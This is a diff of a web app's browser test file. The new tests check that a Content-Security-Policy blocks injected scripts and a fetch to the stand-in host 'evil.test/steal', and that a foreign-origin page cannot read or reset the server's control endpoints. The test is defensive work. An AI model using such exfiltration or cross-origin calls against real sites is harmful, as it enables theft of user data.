@@ -60,7 +60,10 @@ describe('the stand-in server', () => {
             }),
           );
         },
-        ['/vt/lyrs=r&x=2&y=1&z=2', '/storage/profile/factory-manager.png'],
+        [
+          '/vt/lyrs=r&x=2&y=1&z=2',
+          (await server.control.state()).accounts.find((a) => a.key === 'factoryManager')!.profileImage!,
+        ],
       );
       expect(sizes).toEqual([
         [256, 256],
@@ -70,5 +73,59 @@ describe('the stand-in server', () => {
     } finally {
       await app.close();
     }
+  });
+});
+
+describe('neighbours in the same browser', () => {
+  it('the built page holds a policy that refuses foreign scripts and connections', async () => {
+    const html = readFileSync(join(distDir, 'index.html'), 'utf8');
+    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? '';
+    expect(policy).toContain("script-src 'self';");
+    expect(policy).not.toContain('unsafe-inline');
+    const app = await openApp(server);
+    try {
+      await app.page.getByText('ورود با رمز یکبار مصرف').waitFor();
+      const outcome = await app.page.evaluate(async () => {
+        const script = document.createElement('script');
+        script.textContent = 'window.injected = true';
+        document.body.append(script);
+        const foreign = await fetch('http://evil.test/steal').then(
+          () => 'sent',
+          () => 'refused',
+        );
+        return { ran: 'injected' in window, foreign };
+      });
+      expect(outcome).toEqual({ ran: false, foreign: 'refused' });
+      // The refusals are what the policy reports; the app itself caused none.
+      expect(app.errors.map((e) => e.message).every((m) => m.includes('Content Security Policy'))).toBe(true);
+      expect(app.errors.length).toBeGreaterThanOrEqual(2);
+    } finally {
+      await app.close();
+    }
+  });
+
+  it('a page of another origin can neither read nor drive the control interface', async () => {
+    const tokenBefore = (await server.control.state()).accounts[0].token;
+    const app = await openApp(server);
+    try {
+      await app.page.route('http://evil.test/', (route) =>
+        route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>neighbour</title>' }),
+      );
+      await app.page.goto('http://evil.test/');
+      const tried = await app.page.evaluate(async (base) => {
+        const read = await fetch(`${base}/__control/state`).then(
+          async (r) => `read ${(await r.text()).length}`,
+          () => 'refused',
+        );
+        // A "simple" request needs no preflight; whether the browser sends it or not, it must change nothing.
+        await fetch(`${base}/__control/reset`, { method: 'POST', mode: 'no-cors' }).catch(() => undefined);
+        return read;
+      }, server.url);
+      expect(tried).toBe('refused');
+    } finally {
+      await app.close();
+    }
+    // A reset would have issued new tokens.
+    expect((await server.control.state()).accounts[0].token).toBe(tokenBefore);
   });
 });
